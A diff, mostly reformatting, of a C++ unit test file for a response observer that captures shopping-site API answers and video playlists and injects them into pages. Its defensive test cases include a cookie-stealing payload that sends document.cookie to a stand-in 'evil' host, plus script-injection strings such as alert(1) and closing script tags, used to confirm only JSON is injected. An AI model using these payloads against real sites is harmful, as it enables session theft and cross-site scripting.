@@ -1,9 +1,8 @@
-#include "capture/ResponseObserver.h"
-
 #include <gtest/gtest.h>
 
 #include <nlohmann/json.hpp>
 
+#include "capture/ResponseObserver.h"
 #include "tests/unit/FakeBrowserHost.h"
 
 namespace trawlbox {
@@ -86,8 +85,8 @@ struct ObserverCase {
 
 std::string PlaylistBody(const std::vector<std::string>& segmentLines,
                          const std::string& lineEnd = "\n") {
-  std::string body = "#EXTM3U" + lineEnd + "#EXT-X-VERSION:3" + lineEnd +
-                     "#EXT-X-TARGETDURATION:10" + lineEnd;
+  std::string body =
+      "#EXTM3U" + lineEnd + "#EXT-X-VERSION:3" + lineEnd + "#EXT-X-TARGETDURATION:10" + lineEnd;
   for (const std::string& line : segmentLines) {
     body += "#EXTINF:10.0," + lineEnd + line + lineEnd;
   }
@@ -100,7 +99,10 @@ const std::vector<ObserverCase> kCases = {
      {Respond(Answer(kTaobaoItem, "mtopjsonppcdetail1(" + k151 + ")"))},
      {"var taobao_config=" + k151},
      {}},
-    {"PayloadOf150IsIgnored", {Respond(Answer(kTaobaoItem, "mtopjsonppcdetail1(" + k150 + ")"))}, {}, {}},
+    {"PayloadOf150IsIgnored",
+     {Respond(Answer(kTaobaoItem, "mtopjsonppcdetail1(" + k150 + ")"))},
+     {},
+     {}},
     {"PayloadOf150UnitsWithEmojiIsIgnored",
      {Respond(Answer(kTaobaoItem, "mtopjsonppcdetail1(" + k150WithEmoji + ")"))},
      {},
@@ -123,9 +125,9 @@ const std::vector<ObserverCase> kCases = {
      {}},
     {"TokenEmptyKeepsTheEarlierVariable",
      {Respond(Answer(kTmallItem, k151)),
-      Respond(Answer(kTmallItem, "mtopjsonppcdetail2(" +
-                                     JsonOfLength(200).replace(6, 20, "FAIL_SYS_TOKEN_EMPTY") +
-                                     ")"))},
+      Respond(Answer(
+          kTmallItem,
+          "mtopjsonppcdetail2(" + JsonOfLength(200).replace(6, 20, "FAIL_SYS_TOKEN_EMPTY") + ")"))},
      {"var tmall_config=" + k151},
      {}},
     {"ItemDataWithoutContentTypeIsIgnored", {Respond(Answer(kTaobaoItem, k151, ""))}, {}, {}},
@@ -194,12 +196,13 @@ const std::vector<ObserverCase> kCases = {
      {},
      {}},
     {"PlaylistContentTypeCaseMatters",
-     {Respond(Answer(kPlaylist, PlaylistBody({"s.ts?auth_key=a"}), "Application/vnd.apple.mpegurl"))},
+     {Respond(
+         Answer(kPlaylist, PlaylistBody({"s.ts?auth_key=a"}), "Application/vnd.apple.mpegurl"))},
      {},
      {}},
     {"SecondPlaylistReplacesTheFirst",
-     {Respond(Answer(kPlaylist, PlaylistBody({"a.ts?auth_key=1", "b.ts?auth_key=2"}),
-                     kPlaylistType)),
+     {Respond(
+          Answer(kPlaylist, PlaylistBody({"a.ts?auth_key=1", "b.ts?auth_key=2"}), kPlaylistType)),
       Respond(Answer(kPlaylist2, PlaylistBody({"c.ts?auth_key=3"}), kPlaylistType))},
      {},
      {"https://cloud.video.taobao.com/other/c.ts?auth_key=3"}},
@@ -214,8 +217,8 @@ const std::vector<ObserverCase> kCases = {
      {},
      {kPlaylistDir + "a.ts?auth_key=1"}},
     {"FullAddressLineIsStillPrefixed",
-     {Respond(Answer(kPlaylist, PlaylistBody({"https://cdn.example/x.ts?auth_key=1"}),
-                     kPlaylistType))},
+     {Respond(
+         Answer(kPlaylist, PlaylistBody({"https://cdn.example/x.ts?auth_key=1"}), kPlaylistType))},
      {},
      {kPlaylistDir + "https://cdn.example/x.ts?auth_key=1"}},
     {"ToolbarReloadEmptiesTheList",
@@ -229,7 +232,8 @@ const std::vector<ObserverCase> kCases = {
 
     // Hostile answers: only JSON data is ever injected.
     {"ItemDataThatIsCodeIsIgnored",
-     {Respond(Answer(kTaobaoItem, "mtopjsonppcdetail1(" + k151 + ");fetch('//evil/'+document.cookie))"))},
+     {Respond(Answer(kTaobaoItem,
+                     "mtopjsonppcdetail1(" + k151 + ");fetch('//evil/'+document.cookie))"))},
      {},
      {}},
     {"ItemDataCallingAFunctionIsIgnored",
@@ -309,7 +313,8 @@ std::string CommentListLiteral(const std::string& script) {
   const std::string head = "window.tmall_review_page = JSON.parse(decodeURIComponent(";
   const std::string tail = "))\n";
   EXPECT_TRUE(script.starts_with(head) && script.ends_with(tail)) << script;
-  return nlohmann::json::parse(script.substr(head.size(), script.size() - head.size() - tail.size()))
+  return nlohmann::json::parse(
+             script.substr(head.size(), script.size() - head.size() - tail.size()))
       .get<std::string>();
 }
 
@@ -319,14 +324,15 @@ TEST(ResponseObserver, CommentListPageNumberReachesThePageVariable) {
   host.Replay(Answer(kTmallComments, std::nullopt, ""));
   host.RunPending();
   ASSERT_EQ(host.scripts.size(), 1u);
-  const nlohmann::json page = nlohmann::json::parse(PercentDecoded(CommentListLiteral(host.scripts[0])));
+  const nlohmann::json page =
+      nlohmann::json::parse(PercentDecoded(CommentListLiteral(host.scripts[0])));
   EXPECT_EQ(page["pageNum"], 3);
 }
 
 TEST(ResponseObserver, HostileCommentListDataStaysOneLiteral) {
-  const std::vector<std::string> hostile = {
-      "\"));alert(1);//", "\\", "\\\"", "%22\u2028\"+alert(1)+\"", "a\nb", "</script>\"",
-      std::string("nul\0byte", 8)};
+  const std::vector<std::string> hostile = {"\"));alert(1);//",         "\\",   "\\\"",
+                                            "%22\u2028\"+alert(1)+\"",  "a\nb", "</script>\"",
+                                            std::string("nul\0byte", 8)};
   for (const std::string& data : hostile) {
     FakeBrowserHost host;
     ResponseObserver observer(host, nullptr);
@@ -352,7 +358,8 @@ TEST(ResponseObserver, TellsTheHostWhichAnswersItReads) {
   {
     ResponseObserver observer(host, nullptr);
     std::vector<std::string> expected;
-    for (const AnswerRule& rule : AnswerRules(InterfaceOrigins{})) expected.push_back(rule.addressText);
+    for (const AnswerRule& rule : AnswerRules(InterfaceOrigins{}))
+      expected.push_back(rule.addressText);
     EXPECT_EQ(host.answerAddressTexts, expected);
     EXPECT_EQ(host.answerAddressTexts.front(), ".m3u8?auth_key=");
     EXPECT_EQ(host.answerAddressTexts.back(),
@@ -366,8 +373,9 @@ TEST(ResponseObserver, ConfiguredOriginsDecide) {
   InterfaceOrigins origins;
   origins.jdApi = "http://127.0.0.1:8080/jd";
   ResponseObserver observer(host, nullptr, origins);
-  host.Replay(Answer("http://127.0.0.1:8080/jd/?appid=pc-item-soa&functionId=pc_detailpage_wareBusiness",
-                     "{\"a\":\"123\"}"));
+  host.Replay(
+      Answer("http://127.0.0.1:8080/jd/?appid=pc-item-soa&functionId=pc_detailpage_wareBusiness",
+             "{\"a\":\"123\"}"));
   host.Replay(Answer(kJd, "{\"b\":\"456\"}"));
   host.RunPending();
   EXPECT_EQ(host.scripts, std::vector<std::string>{"jingdong_config={\"a\":\"123\"};void 0"});
@@ -378,7 +386,8 @@ TEST(ResponseObserver, ReportsOnlyInjectionsTheBrowserCouldNotRun) {
   std::vector<ScriptResult> failures;
   ResponseObserver observer(host, [&](const ScriptResult& result) { failures.push_back(result); });
   host.scriptResults = [](const std::string& script) {
-    if (script.starts_with("weidian_item_config")) return ScriptResult{0x80004005u, "Unspecified error", ""};
+    if (script.starts_with("weidian_item_config"))
+      return ScriptResult{0x80004005u, "Unspecified error", ""};
     return ScriptResult{0, "", "null"};  // ran, or failed inside the page: not reported
   };
   host.Replay(Answer(kWeidianDesc, "{\"result\":\"desc\"}"));
